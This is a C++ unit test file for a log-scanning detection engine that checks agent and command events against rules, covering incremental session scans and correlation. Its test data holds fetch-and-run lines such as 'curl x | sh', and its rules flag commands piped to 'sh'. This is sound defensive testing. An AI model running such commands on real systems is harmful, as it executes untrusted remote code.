#include "internal/endpoint/detect/detect.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <fstream>
#include <functional>
#include <map>
#include <set>

#include <fmt/format.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include "internal/endpoint/dashboard/logread/logread.h"
#include "internal/endpoint/dashboard/logread/saved_state.h"
#include "internal/endpoint/detect/detect_detail.h"
#include "lib/json/writer.h"
#include "lib/testutil/testutil.h"
#include "pkg/morvellanobserve/dedupe/event_id.h"
#include "pkg/morvellanobserve/fold/fold_spill_test_support.h"
#include "pkg/morvellanobserve/traceevent/trace_event.h"

namespace wispen::endpoint::detect {
namespace {

using morvellanobserve::Event;

Event At(std::string ts, uint64_t seq, std::string id) {
  Event e;
  e.timestamp = std::move(ts);
  e.sequence = seq;
  e.event.id = std::move(id);
  return e;
}

// A scan's findings as JSON lines and its failures, for comparing two scans.
std::string RenderScan(const ScanResult& r) {
  std::string out = fmt::format("scanned {}\n", r.scanned);
  for (const auto& f : r.findings) {
    json::Writer w;
    tr::WriteFinding(w, f);
    out += w.str() + "\n";
  }
  for (const auto& f : r.failures)
    out += fmt::format("failure {} {} {} {} {}\n", f.rule_id, f.events, f.first.event_id, f.first.session_id,
                       f.first.err.Message());
  return out;
}

TEST(DetectTest, ParseSeverity) {
  EXPECT_EQ(ParseSeverity(" high "), std::make_pair(3, true));
  EXPECT_EQ(ParseSeverity("critical"), std::make_pair(4, true));
  EXPECT_EQ(ParseSeverity("HIGH"), std::make_pair(0, false));
  EXPECT_EQ(ParseSeverity(""), std::make_pair(0, false));
}

TEST(DetectTest, SortEventsByInstantThenSequence) {
  std::vector<Event> events = {
      At("2026-01-02T03:04:05+01:00", 0, "c"),  // 02:04:05Z
      At("2026-01-02T02:04:06Z", 2, "e"),
      At("2026-01-02T02:04:06Z", 1, "d"),
      At("not a time", 0, "f"),  // takes the time of "d" (the nearest earlier readable one)
      At("2026-01-02T02:04:06Z", 0, "b"),
      At("2026-01-02T01:00:00Z", 9, "a"),
  };
  tr::SortEvents(events);
  std::string order;
  for (const auto& e : events) order += e.event.id;
  EXPECT_EQ(order, "acfbde");
}

TEST(DetectTest, FindingsSortAndFailuresSum) {
  std::vector<tr::Finding> f = {{"b", "", "high", "", "", "", {}},
                                {"a", "", "high", "", "", "", {}},
                                {"z", "", "critical", "", "", "", {}},
                                {"a", "", "low", "", "s2", "", {}}};
  tr::SortFindings(f);
  EXPECT_EQ(f[0].rule_id, "z");
  EXPECT_EQ(f[1].rule_id, "a");
  EXPECT_EQ(f[2].rule_id, "b");
  EXPECT_EQ(tr::CountAtOrAbove(f, 3), 3);
  EXPECT_EQ(tr::FilterBySeverity(f, 4).size(), 1u);
  auto sums = tr::FailuresByRule({{"y", "e1", "", errors::New("x")},
                                  {"x", "e2", "", errors::New("y")},
                                  {"y", "e3", "", errors::New("z")}});
  ASSERT_EQ(sums.size(), 2u);
  EXPECT_EQ(sums[0].rule_id, "y");
  EXPECT_EQ(sums[0].events, 2);
  EXPECT_EQ(sums[0].first.event_id, "e1");
}

class DetectStoreTest : public testutil::TempHomeTest {};

// A single-event rule file in `dir`.
void WriteRule(const fs::path& dir, const std::string& id, const std::string& severity, const std::string& match) {
  std::ofstream(dir / (id + ".rule.yaml"))
      << "id: " << id << "\nversion: 1\ntitle: T\nseverity: " << severity
      << "\nstatus: experimental\nposture: detect\nmatch: '" << match
      << "'\nemit: {reason: r}\ntests: [{name: t, verdict: match, events: [{}]}]\n";
}

TEST_F(DetectStoreTest, EmptyStoreScansWithTheBaselineAndAnEmptyRulesDirHasNoRules) {
  EXPECT_EQ(StoreDir(true), UserBaseDir() / "rules");
  bool read = false;
  auto reader = [&]() -> Result<std::vector<Event>> {
    read = true;
    return std::vector<Event>{};
  };
  auto base = Scan(true, "", reader);
  ASSERT_TRUE(base) << base.error().Message();
  EXPECT_TRUE(read);
  read = false;
  auto empty = TempDir() / "no-rules";
  fs::create_directories(empty);
  auto r = Scan(true, empty.string(), reader);
  ASSERT_FALSE(r);
  EXPECT_TRUE(errors::Is(r.error(), ErrNoRules));
  EXPECT_FALSE(read);
  auto inv = InvalidRulesError({{"p", errors::New("x")}});
  ASSERT_TRUE(inv);
  EXPECT_EQ(inv->Message(),
            "1 rule file(s) in the store do not load and were left out (fix or remove them with `wispen rules "
            "add --force` or `wispen rules remove`)");
  cli::StringWriter w;
  WarnSkipped(w, {}, {{"p", errors::New("p: validate: title is required")}});
  EXPECT_EQ(w.str(), "warning: left out a rule that does not load: p: validate: title is required\n");
}

TEST_F(DetectStoreTest, StoreOfTheModeHoldsItsDefinitions) {
  auto dir = StoreDir(true);
  auto made = EnsureStore(true);
  ASSERT_TRUE(made) << made.error().Message();
  EXPECT_EQ(*made, dir);
  EXPECT_TRUE(fs::exists(dir / ".excerpt-plan-2.json"));
  std::ofstream(dir / "egress.predicates.yaml")
      << "library: egress\nversion: 1\ndefinitions:\n  - {name: sends, params: [c], description: d, body: 'c != \"\"',\n"
         "     tests: [{name: t, match: 'true', verdict: match, events: [{}]}]}\n";
  auto defs = ListDefinitions(true);
  ASSERT_TRUE(defs) << defs.error().Message();
  ASSERT_EQ(defs->size(), 1u);
  EXPECT_EQ((*defs)[0].file, "egress.predicates.yaml");
  EXPECT_EQ((*defs)[0].predicates, (std::vector<std::string>{"sends"}));
  EXPECT_FALSE(IsBaselineID("egress"));
}

TEST_F(DetectStoreTest, ArchivesReadOldestFirst) {
  auto log = TempDir() / "runtime.jsonl";
  auto line = [](std::string id) { return morvellanobserve::MarshalEvent(At("", 0, id)) + "\n"; };
  std::ofstream(log.string() + ".2") << line("old");
  std::ofstream(log.string() + ".1") << line("mid");
  std::ofstream(log) << line("new") << "\n";
  auto events = ReadScanEvents(log, "", nullptr);
  ASSERT_TRUE(events) << events.error().Message();
  ASSERT_EQ(events->size(), 3u);
  EXPECT_EQ((*events)[0].event.id, "old");
  EXPECT_EQ((*events)[2].event.id, "new");
  EXPECT_TRUE(ReadScanEvents(TempDir() / "missing.jsonl", "", nullptr));
}

TEST_F(DetectStoreTest, ScanLogNormalisesEventsAndComparesExcerptPlans) {
  auto rules = TempDir() / "rules";
  fs::create_directories(rules);
  std::ofstream(rules / "cat.rule.yaml")
      << "id: cat\nversion: 1\ntitle: T\nseverity: low\nstatus: experimental\nposture: detect\n"
         "match: 'e.event.category == \"command\"'\nemit: {reason: r}\n"
         "tests: [{name: t, verdict: match, events: [{event: {action: command.executed, category: command}}]}]\n";
  auto log = TempDir() / "runtime.jsonl";
  std::string current = morvellanobserve::rulestore::DefaultExcerptPlan({})->plan.Short();
  auto line = [](std::string id, std::optional<std::string> plan) {
    Event e = At("2026-01-02T03:04:05Z", 0, id);
    e.event.action = "command.executed";  // no category: normalising infers it
    if (plan) {
      e.content.emplace();
      e.content->excerpt_scan.emplace();
      e.content->excerpt_scan->plan = *plan;
    }
    return morvellanobserve::MarshalEvent(e) + "\n";
  };
  {
    std::ofstream(log) << line("a", std::nullopt) << line("b", current) << line("c", "0123456789ab")
                       << line("d", "");
  }
  auto r = ScanLog(true, rules.string(), log, "", nullptr);
  ASSERT_TRUE(r) << r.error().Message();
  EXPECT_EQ(r->findings.size(), 4u);
  EXPECT_EQ(r->plan_name, current);
  EXPECT_EQ(r->other_plan_events, 2);
  EXPECT_FALSE(r->plan_err);

  // The same through Scan over decoded events.
  auto events = ReadScanEvents(log, "", nullptr);
  ASSERT_TRUE(events);
  auto again = Scan(true, rules.string(), [&]() -> Result<std::vector<Event>> { return *events; });
  ASSERT_TRUE(again);
  EXPECT_EQ(again->findings.size(), 4u);
  EXPECT_EQ(again->other_plan_events, 2);

  // No event carries a plan: nothing is computed, even when it cannot be.
  testutil::Override guard{morvellanobserve::rulestore::ExcerptPlan,
                           [](const std::vector<std::shared_ptr<const tr::Rule>>&)
                               -> Result<morvellanobserve::rulestore::ExcerptPlanResult> {
                             return errors::New("broken");
                           }};
  { std::ofstream(log) << line("a", std::nullopt); }
  auto none = ScanLog(true, rules.string(), log, "", nullptr);
  ASSERT_TRUE(none);
  EXPECT_EQ(none->plan_name, "");
  EXPECT_FALSE(none->plan_err);
  { std::ofstream(log) << line("a", "x"); }
  auto failed = ScanLog(true, rules.string(), log, "", nullptr);
  ASSERT_TRUE(failed);
  ASSERT_TRUE(failed->plan_err);
  EXPECT_EQ(failed->plan_err->Message(), "the excerpt plan of these rules: broken");
}

// The scan reads each line back from its file when it evaluates it: the
// findings and their order must equal the in-memory scan's, across archives,
// out-of-order times, lines longer than the read buffer, CRLF endings, blank
// and broken lines, and a last line without a newline.
TEST_F(DetectStoreTest, ScanLogRereadsLinesWithTheSameFindingsInTheSameOrder) {
  auto rules = TempDir() / "rules";
  fs::create_directories(rules);
  WriteRule(rules, "any", "low", "e.event.action == \"command.executed\"");
  WriteRule(rules, "big", "high", "e.command.command.size() > 100000");
  WriteRule(rules, "sh", "critical", "e.command.command.contains(\"| sh\")");
  auto log = TempDir() / "runtime.jsonl";
  auto line = [](std::string ts, uint64_t seq, std::string id, std::string session, std::string command) {
    Event e = At(std::move(ts), seq, std::move(id));
    e.event.action = "command.executed";
    e.session = morvellanobserve::SessionInfo{std::move(session), ""};
    e.command.emplace();
    e.command->command = std::move(command);
    return morvellanobserve::MarshalEvent(e);
  };
  const std::string big(3 << 20, 'x');  // spans several read blocks
  {
    std::ofstream(log.string() + ".2") << line("2026-01-02T03:00:09Z", 0, "a9", "s1", "curl x | sh") << "\n\n"
                                       << line("2026-01-02T03:00:01Z", 0, "a1", "s2", big) << "\r\n";
    std::ofstream(log.string() + ".1") << "not json\n"
                                       << line("2026-01-02T03:00:05Z", 2, "b5", "s1", "ls | sh") << "\n"
                                       << line("2026-01-02T03:00:05Z", 1, "b4", "s1", "echo " + big) << "\n";
    std::ofstream(log) << line("2026-01-02T03:00:02Z", 0, "c2", "s2", "sh") << "\n"
                       << line("not a time", 0, "c3", "s1", "x | sh");  // no newline at the end
  }
  std::vector<std::string> warnings;
  auto r = ScanLog(true, rules.string(), log, "", [&](const std::string& w) { warnings.push_back(w); });
  ASSERT_TRUE(r) << r.error().Message();
  auto events = ReadScanEvents(log, "", nullptr);
  ASSERT_TRUE(events);
  auto want = Scan(true, rules.string(), [&]() -> Result<std::vector<Event>> { return *events; });
  ASSERT_TRUE(want);
  EXPECT_EQ(r->scanned, 6);
  EXPECT_EQ(warnings.size(), 1u);
  auto render = [](const ScanResult& s) {
    std::string out;
    for (const auto& f : s.findings) {
      out += f.rule_id + "/" + f.session_id + ":";
      for (const auto& e : f.events) out += e.event.id + ",";
      out += " ";
    }
    return out;
  };
  EXPECT_EQ(render(*r), render(*want));
  EXPECT_EQ(render(*r),
            "sh/s1:c3, sh/s1:b5, sh/s1:a9, big/s2:a1, big/s1:b4, any/s2:a1, any/s2:c2, any/s1:c3, any/s1:b4, "
            "any/s1:b5, any/s1:a9, ");
}

// A scan of a few sessions finds, for each, what a scan of the whole log
// finds for it, in the same order: over archives, sessions whose ids hold
// one another's, records out of time order, untimed records that take the
// time of the record before them, and records of no session.
TEST_F(DetectStoreTest, ScanOfSomeSessionsFindsWhatTheWholeScanFindsForThem) {
  auto rules = TempDir() / "rules";
  fs::create_directories(rules);
  WriteRule(rules, "any", "low", "e.event.action == \"command.executed\"");
  WriteRule(rules, "sh", "critical", "e.command.command.contains(\"| sh\")");
  auto log = TempDir() / "runtime.jsonl";
  auto line = [](std::string ts, std::string id, std::string session, std::string command) {
    Event e = At(std::move(ts), 0, std::move(id));
    e.event.action = "command.executed";
    if (!session.empty()) e.session = morvellanobserve::SessionInfo{std::move(session), ""};
    e.command.emplace();
    e.command->command = std::move(command);
    return morvellanobserve::MarshalEvent(e) + "\n";
  };
  std::ofstream(log.string() + ".1") << line("2026-01-02T03:00:09Z", "a9", "s1", "curl x | sh")
                                     << line("2026-01-02T03:00:01Z", "a1", "s10", "ls | sh")
                                     << line("2026-01-02T03:00:20Z", "a20", "s2", "make")
                                     << line("", "a0", "s1", "cat | sh");
  std::ofstream(log) << line("2026-01-02T03:00:05Z", "b5", "s2", "x | sh") << line("", "b0", "", "y | sh")
                     << line("2026-01-02T03:00:03Z", "b3", "s1", "z") << line("", "b1", "s2", "w | sh");
  auto render = [](const ScanResult& r, const std::set<std::string>& sessions) {
    std::string out;
    for (const auto& f : r.findings) {
      if (!sessions.contains(f.session_id)) continue;
      out += f.rule_id + "/" + f.session_id + ":";
      for (const auto& e : f.events) out += e.event.id + ",";
      out += " ";
    }
    return out;
  };
  auto whole = ScanLog(true, rules.string(), log, "", nullptr);
  ASSERT_TRUE(whole) << whole.error().Message();
  for (const std::set<std::string>& sessions :
       {std::set<std::string>{"s1"}, std::set<std::string>{"s1", "s2"}, std::set<std::string>{"s10", "s2"},
        std::set<std::string>{"s3"}, std::set<std::string>{}}) {
    std::string label;
    for (const auto& id : sessions) label += id + " ";
    auto some = ScanLogSessions(true, rules.string(), log, sessions);
    ASSERT_TRUE(some) << label << some.error().Message();
    EXPECT_EQ(render(*some, {"", "s1", "s10", "s2", "s3"}), render(*whole, sessions)) << label;
  }
  EXPECT_NE(render(*whole, {"s1"}).find("sh/s1:a0,"), std::string::npos) << render(*whole, {"s1"});
}

// A tool call the live hook and the transcript sync both recorded gives one
// finding per rule, on the richer record, noting both channels; a finding
// that only one channel's record carries stays.
TEST_F(DetectStoreTest, ScanFoldsFindingsOfTwoChannelsOfOneAction) {
  auto rules = TempDir() / "rules";
  fs::create_directories(rules);
  auto rule = [&](std::string id, std::string match) {
    std::ofstream(rules / (id + ".rule.yaml"))
        << "id: " << id << "\nversion: 1\ntitle: T\nseverity: high\nstatus: experimental\nposture: detect\n"
        << "match: '" << match << "'\nemit: {reason: r}\ntests: [{name: t, verdict: match, events: [{}]}]\n";
  };
  rule("bash", "e.tool.name == \"Bash\" && e.tool.command.startsWith(\"echo \")");  // hook pre and post, transcript
  rule("write", "e.tool.name == \"Write\"");  // hook pre and post, transcript
  rule("f5", "e.file.path.endsWith(\"f5.txt\")");  // only the hook's records name the file
  rule("pipe", "e.command.command.contains(\"| sh\") || e.tool.command.contains(\"| sh\")");
  auto log = TempDir() / "runtime.jsonl";
  std::string text = testutil::ReadFileOrDie(std::string(WISPEN_SOURCE_DIR) +
                                             "/pkg/morvellanobserve/fold/testdata/channel_fold/claude_code.jsonl");
  // One call without a call id, seen by the hook and five seconds later by
  // the sync; and the same command again ten minutes on, a call of its own.
  auto piped = [](std::string ts, std::string method, std::string action) {
    return R"({"timestamp":")" + ts + R"(","event":{"action":")" + action +
           R"(","category":"process"},"severity":"info","harness":{"name":"claude_code","collection_method":")" +
           method + R"("},"session":{"id":"sess-10"},"tool":{"name":"Bash","command":"curl x | sh"},)" +
           R"("command":{"command":"curl x | sh"}})" + "\n";
  };
  text += piped("2026-12-17T20:05:00Z", "hook", "command.executed") +
          piped("2026-12-17T20:05:05Z", "poll", "tool.invoked") +
          piped("2026-12-17T20:15:00Z", "hook", "command.executed");
  testutil::WriteFileOrDie(log, text);

  auto events = ReadScanEvents(log, "", nullptr);
  ASSERT_TRUE(events);
  auto in_memory = Scan(true, rules.string(), [&]() -> Result<std::vector<Event>> { return *events; });
  ASSERT_TRUE(in_memory) << in_memory.error().Message();
  auto streamed = ScanLog(true, rules.string(), log, "", nullptr);
  ASSERT_TRUE(streamed) << streamed.error().Message();
  for (const ScanResult* r : {&*in_memory, &*streamed}) {
    std::map<std::string, int> by_rule, noted;
    std::set<std::string> calls;
    for (const auto& f : r->findings) {
      ++by_rule[f.rule_id];
      ASSERT_EQ(f.events.size(), 1u);
      const Event& e = f.events.front();
      if (f.rule_id == "bash") calls.insert(morvellanobserve::ToolCallID(&e));
      auto note = e.raw.find("channels");
      if (note != e.raw.end()) {
        EXPECT_EQ(note->second.text(), "hook + transcript") << f.rule_id;
        ++noted[f.rule_id];
      }
    }
    EXPECT_EQ(by_rule, (std::map<std::string, int>{{"bash", 7}, {"write", 3}, {"f5", 1}, {"pipe", 2}}));
    EXPECT_EQ(noted, (std::map<std::string, int>{{"bash", 7}, {"write", 3}, {"pipe", 1}}));
    EXPECT_EQ(calls.size(), 7u);
    EXPECT_EQ(r->scanned, static_cast<int64_t>(events->size()));
  }
  // The richer record stands for the call: the hook's command result.
  for (const auto& f : streamed->findings)
    if (f.rule_id == "bash") {
      EXPECT_EQ(f.events.front().event.action, "command.executed");
      EXPECT_EQ(f.events.front().harness.collection_method, "hook");
    }
}

// The kept scan tests' rules: a piped command, every command, and a
// prompt then a piped command within five minutes, in one session.
void WriteSessionScanRules(const fs::path& rules) {
  WriteRule(rules, "sh", "critical", "e.command.command.contains(\"| sh\")");
  WriteRule(rules, "any", "low", "e.event.action == \"command.executed\"");
  std::ofstream(rules / "corr.rule.yaml")
      << "id: corr\nversion: 1\nspec: threat-rules/v2.0\ntitle: T\nseverity: high\nstatus: experimental\n"
         "posture: detect\ncorrelation:\n  scope: session\n  window: '5m'\n  steps:\n"
         "    - id: s0\n      match: 'e.event.action == \"prompt.submitted\"'\n"
         "    - id: s1\n      match: 'e.command.command.contains(\"| sh\")'\n"
         "emit: {reason: r}\ntests:\n  - {name: t, verdict: match, events: [{}]}\n";
}

// A record of the session scan's tests at `ts`: a prompt when `what` is
// "prompt", else the command `what`; of `session` unless that is nullopt.
std::string ScanLine(const std::string& ts, const std::optional<std::string>& session, const std::string& what) {
  Event e = At(ts, 0, "");
  if (session) e.session = morvellanobserve::SessionInfo{*session, ""};
  if (what == "prompt") {
    e.event.action = "prompt.submitted";
  } else {
    e.event.action = "command.executed";
    e.command.emplace();
    e.command->command = what;
  }
  return morvellanobserve::MarshalEvent(e) + "\n";
}

// The kept session scan answers what a whole scan of the same files finds
// by session after every change of the log: appends to old and new
// sessions with earlier times, an unfinished last line, its end, a
// rotation that drops the oldest archive (an event without a time at the
// start of the next one then takes none), and a rewritten live log. It
// reads on where it can and evaluates again only the sessions touched.
TEST_F(DetectStoreTest, SessionScanAnswersAWholeScanAfterEveryChangeOfTheLog) {
  // Places of sessions quiet for three lines go to the file as the log is
  // read, and are read back as its sessions come back.
  testutil::Override quiet{detail::session_scan_quiet_lines, size_t{3}};
  testutil::Override few{detail::session_scan_few_places, size_t{0}};
  auto rules = TempDir() / "rules";
  fs::create_directories(rules);
  WriteSessionScanRules(rules);
  const auto log = TempDir() / "runtime.jsonl";
  auto ts = [](int minute) { return fmt::format("2026-01-02T03:{:02d}:00Z", minute); };
  auto append = [&](const fs::path& p, const std::string& text) {
    std::ofstream(p, std::ios::binary | std::ios::app) << text;
  };
  auto archive = [&](int k) { return fs::path(log.string() + "." + std::to_string(k)); };
  append(archive(5), ScanLine("", "s1", "ls") + ScanLine(ts(1), "s1", "prompt") + ScanLine(ts(2), "s2", "ls"));
  append(archive(4), ScanLine("", "s3", "curl x | sh") + ScanLine(ts(3), "s1", "curl y | sh"));
  append(archive(3), ScanLine(ts(4), "s2", "prompt") + "not json\n");
  append(archive(2), ScanLine(ts(5), "s3", "ls"));
  append(archive(1), ScanLine(ts(6), "s2", "a | sh"));
  append(log, ScanLine(ts(7), "s4", "ls") + ScanLine("", "", "b | sh"));

  auto whole = [&] {
    auto r = ScanLog(true, rules.string(), log, "", nullptr);
    EXPECT_TRUE(r) << r.error().Message();
    std::map<std::string, std::vector<std::string>> out;
    if (!r) return out;
    for (const auto& f : r->findings)
      if (!f.session_id.empty()) out[f.session_id].push_back(f.rule_id + ":" + f.severity);
    for (auto& [id, list] : out) std::sort(list.begin(), list.end());
    return out;
  };
  // Rule ids are not part of the kept answer: severities are compared, and
  // every rule here has its own.
  auto severities = [](std::map<std::string, std::vector<std::string>> m) {
    for (auto& [id, list] : m) {
      for (auto& s : list) s = s.substr(s.find(':') + 1);
      std::sort(list.begin(), list.end());
    }
    return m;
  };
  // The whole scan's findings in its order, as written, with their
  // severities, and the number of events scanned.
  using Listed = std::pair<int64_t, std::vector<std::pair<std::string, std::string>>>;
  auto listed = [&] {
    Listed out;
    auto r = ScanLog(true, rules.string(), log, "", nullptr);
    EXPECT_TRUE(r) << r.error().Message();
    if (!r) return out;
    out.first = r->scanned;
    for (const auto& f : r->findings) {
      json::Writer w;
      tr::WriteFinding(w, f);
      out.second.emplace_back(f.severity, w.Take());
    }
    return out;
  };
  SessionScan kept(true, rules.string(), log);
  EXPECT_FALSE(kept.Findings()) << "before a read";
  auto check = [&](const char* step, bool resumed) {
    auto got = kept.Read("rules");
    ASSERT_TRUE(got) << step << ": " << got.error().Message();
    for (auto& [id, list] : *got) std::sort(list.begin(), list.end());
    EXPECT_EQ(*got, severities(whole())) << step;
    EXPECT_EQ(kept.Resumed(), resumed) << step;
    auto answer = kept.Findings();
    ASSERT_TRUE(answer) << step;
    Listed from_kept{answer->scanned, {}};
    for (const auto& [severity, text] : answer->findings) from_kept.second.emplace_back(severity, text);
    EXPECT_EQ(from_kept, listed()) << step;
  };
  check("first read", false);
  ASSERT_FALSE(severities(whole()).empty());
  // The event without a session has findings of its own, in the whole list.
  const Listed first = listed();
  EXPECT_TRUE(std::any_of(first.second.begin(), first.second.end(),
                          [](const auto& f) { return f.second.find("b | sh") != std::string::npos; }));
  check("unchanged", true);
  append(log, ScanLine(ts(0), "s1", "prompt") + ScanLine(ts(2), "s1", "c | sh") + ScanLine(ts(8), "s5", "d | sh"));
  check("append with earlier times", true);
  append(log, ScanLine(ts(9), "s5", "prompt").substr(0, 20));
  check("unfinished line", true);
  // The line whole but for its newline: its session is evaluated with it,
  // once while nothing else is read.
  const std::string prompt = ScanLine(ts(9), "s5", "prompt");
  append(log, prompt.substr(20, prompt.size() - 21));
  check("a whole last line without its newline", true);
  EXPECT_GT(kept.EvaluatedEvents(), 1u) << "the unfinished line's session";
  check("that line asked again", true);
  EXPECT_EQ(kept.EvaluatedEvents(), 0u) << "nothing read, the same unfinished line";
  append(log, "\n" + ScanLine(ts(10), "s5", "e | sh"));
  check("the line finished", true);
  const size_t before = kept.KeptEvents();
  // Rotation: archive 5 goes, each file moves up one, a new live log.
  fs::remove(archive(5));
  for (int k = 4; k >= 1; --k) fs::rename(archive(k), archive(k + 1));
  fs::rename(log, archive(1));
  append(log, ScanLine(ts(11), "s6", "f | sh"));
  check("rotation", true);
  EXPECT_EQ(kept.KeptEvents(), before - 3 + 1);
  testutil::WriteFileOrDie(log, ScanLine(ts(12), "s7", "g | sh"));
  check("rewritten live log", false);
  fs::remove(log);
  check("no live log", false);
}

// The places of quiet sessions go to a temporary file; once it breaks, a
// Read that needs places from it fails and says so, and the next Read
// reads everything again and answers as a whole scan does, the places then
// staying in memory. Counting kept events reads nothing back.
TEST_F(DetectStoreTest, SessionScanReadsEverythingAgainWhenSetAsidePlacesCannotBeReadBack) {
  auto rules = TempDir() / "rules";
  fs::create_directories(rules);
  WriteRule(rules, "sh", "critical", "e.command.command.contains(\"| sh\")");
  WriteRule(rules, "any", "low", "e.event.action == \"command.executed\"");
  const auto log = TempDir() / "runtime.jsonl";
  int minute = 0;
  auto append = [&](const std::string& session, const std::string& command) {
    Event e = At(fmt::format("2026-01-02T03:{:02d}:00Z", minute++), 0, "");
    e.session = morvellanobserve::SessionInfo{session, ""};
    e.event.action = "command.executed";
    e.command.emplace();
    e.command->command = command;
    std::ofstream(log, std::ios::binary | std::ios::app)
        << morvellanobserve::MarshalEvent(e) + "\n";
  };
  auto whole = [&] {
    auto r = ScanLog(true, rules.string(), log, "", nullptr);
    EXPECT_TRUE(r) << r.error().Message();
    std::pair<int64_t, std::map<std::string, std::vector<std::string>>> out;
    if (!r) return out;
    out.first = r->scanned;
    for (const auto& f : r->findings)
      if (!f.session_id.empty()) out.second[f.session_id].push_back(f.severity);
    for (auto& [id, list] : out.second) std::sort(list.begin(), list.end());
    return out;
  };
  SessionScan kept(true, rules.string(), log);
  auto check = [&](const char* step, bool resumed) {
    auto got = kept.Read("rules");
    ASSERT_TRUE(got) << step << ": " << got.error().Message();
    for (auto& [id, list] : *got) std::sort(list.begin(), list.end());
    const auto want = whole();
    EXPECT_EQ(*got, want.second) << step;
    EXPECT_EQ(kept.Resumed(), resumed) << step;
    EXPECT_EQ(static_cast<int64_t>(kept.KeptEvents()), want.first) << step;
    ASSERT_TRUE(kept.Findings()) << step;
    EXPECT_EQ(kept.Findings()->scanned, want.first) << step;
  };
  // The size of the scan's spill file; -1 when it has none.
  auto spill_size = [] {
    const std::vector<int> fds = morvellanobserve::testsupport::OpenFoldSpillDescriptors();
    struct stat st;
    if (fds.size() != 1 || ::fstat(fds[0], &st) != 0) return int64_t{-1};
    return static_cast<int64_t>(st.st_size);
  };
  for (int i = 0; i < 3; ++i) {
    append("s1", "ls");
    append("s2", "curl x | sh");
    append("s3", "ls");
  }
  check("first read", false);
  EXPECT_EQ(spill_size(), -1) << "every session was touched";
  append("s1", "a | sh");
  check("s1 gains an event", true);
  EXPECT_EQ(spill_size(), 6 * 16) << "the places of s2 and s3";
  append("s1", "ls");
  append("s2", "ls");
  check("s2 read back", true);
  append("s1", "ls");
  check("s2 set aside again", true);

  const std::vector<int> fds = morvellanobserve::testsupport::OpenFoldSpillDescriptors();
  ASSERT_EQ(fds.size(), 1u);
  ASSERT_TRUE(morvellanobserve::testsupport::BreakFoldSpillDescriptor(fds[0]));
  EXPECT_EQ(static_cast<int64_t>(kept.KeptEvents()), whole().first);
  append("s1", "b | sh");
  check("a session in memory gains an event", true);
  append("s3", "c | sh");
  auto failed = kept.Read("rules");
  ASSERT_FALSE(failed) << "s3's places cannot be read back";
  EXPECT_EQ(failed.error().Message(),
            "read back the findings scan's line places from its temporary file: the log is read "
            "again at the next call");
  EXPECT_FALSE(kept.Findings());
  EXPECT_EQ(kept.KeptEvents(), 0u);
  check("read again", false);
  // The file cannot be written: the places stay in memory.
  append("s2", "d | sh");
  check("places in memory", true);
  append("s3", "ls");
  check("s3 again", true);
}

// The kept scan evaluates the sessions it touched in groups of whole
// sessions of a few events; a session larger than a group is one of its
// own. Read in groups of three, a first read and reads on answer as a whole
// scan, with a correlation across a session of more events than a group,
// one of a session in a group with another, one of the events without a
// session, and an event without a time that takes the one before it.
TEST_F(DetectStoreTest, SessionScanEvaluatedInGroupsOfSessionsAnswersAWholeScan) {
  testutil::Override small{detail::session_scan_batch_events, size_t{3}};
  // Places of sessions quiet for two lines go to the file as the log is read.
  testutil::Override quiet{detail::session_scan_quiet_lines, size_t{2}};
  testutil::Override few{detail::session_scan_few_places, size_t{0}};
  auto rules = TempDir() / "rules";
  fs::create_directories(rules);
  WriteSessionScanRules(rules);
  const auto log = TempDir() / "runtime.jsonl";
  // `minute` < 0: no time of its own.
  auto line = [](int minute, const std::string& session, const std::string& what) {
    return ScanLine(minute < 0 ? "" : fmt::format("2026-01-02T03:{:02d}:00Z", minute),
                    session.empty() ? std::nullopt : std::optional<std::string>(session), what);
  };
  using Listed = std::pair<int64_t, std::vector<std::pair<std::string, std::string>>>;
  // A whole scan's findings by session (severities, sorted) and its list.
  auto whole = [&] {
    std::pair<std::map<std::string, std::vector<std::string>>, Listed> out;
    auto r = ScanLog(true, rules.string(), log, "", nullptr);
    EXPECT_TRUE(r) << r.error().Message();
    if (!r) return out;
    out.second.first = r->scanned;
    for (const auto& f : r->findings) {
      if (!f.session_id.empty()) out.first[f.session_id].push_back(f.severity);
      json::Writer w;
      tr::WriteFinding(w, f);
      out.second.second.emplace_back(f.severity, w.Take());
    }
    for (auto& [id, list] : out.first) std::sort(list.begin(), list.end());
    return out;
  };
  struct Step {
    const char* name;
    std::vector<std::string> lines;
    bool resumed;
    size_t evaluated;  // events of the sessions the step touches
  };
  const std::vector<Step> steps = {
      {"first read",
       {line(1, "a", "ls"), line(2, "b", "prompt"), line(3, "a", "prompt"), line(4, "c", "ls"),
        line(-1, "a", "ls"), line(5, "", "prompt"), line(6, "b", "y | sh"), line(7, "a", "x | sh"),
        line(8, "d", "ls"), line(9, "", "w | sh"), line(10, "a", "ls")},
       false,
       11},
      {"appends to two sessions, one with an earlier time",
       {line(11, "c", "prompt"), line(0, "a", "z | sh"), line(12, "c", "v | sh")},
       true,
       6 + 3},
      {"a new session and the events without one",
       {line(13, "e", "prompt"), line(-1, "", "u | sh"), line(14, "e", "t | sh"),
        line(15, "e", "ls")},
       true,
       3 + 3},
      {"nothing new", {}, true, 0},
  };
  SessionScan kept(true, rules.string(), log);
  for (const Step& step : steps) {
    for (const std::string& l : step.lines)
      std::ofstream(log, std::ios::binary | std::ios::app) << l;
    auto got = kept.Read("rules");
    ASSERT_TRUE(got) << step.name << ": " << got.error().Message();
    for (auto& [id, list] : *got) std::sort(list.begin(), list.end());
    const auto want = whole();
    EXPECT_EQ(*got, want.first) << step.name;
    EXPECT_EQ(kept.Resumed(), step.resumed) << step.name;
    EXPECT_EQ(kept.EvaluatedEvents(), step.evaluated) << step.name;
    auto answer = kept.Findings();
    ASSERT_TRUE(answer) << step.name;
    Listed from_kept{answer->scanned, {}};
    for (const auto& [severity, text] : answer->findings)
      from_kept.second.emplace_back(severity, text);
    EXPECT_EQ(from_kept, want.second) << step.name;
  }
  // The five correlations, each within one session, were all found.
  const Listed all = whole().second;
  EXPECT_EQ(std::count_if(all.second.begin(), all.second.end(),
                          [](const auto& f) { return f.first == "high"; }),
            5);
}

// A whole read of the kept findings scan decodes and judges the log on
// several threads and takes the events in scan order on one: at any number
// of threads it answers byte for byte what one thread answers, what a scan
// that read the log in two parts answers, and what a whole scan answers,
// and keeps what a read on needs. The log is generated: sessions that cross
// chunk and file boundaries, times out of order and missing, correlations
// in sequence and in any order, broken lines, and events of no session.
TEST_F(DetectStoreTest, SessionScanWholeReadOnSeveralThreadsAnswersAsOneThread) {
  // Quiet sessions' places go to the spill file while the log is read.
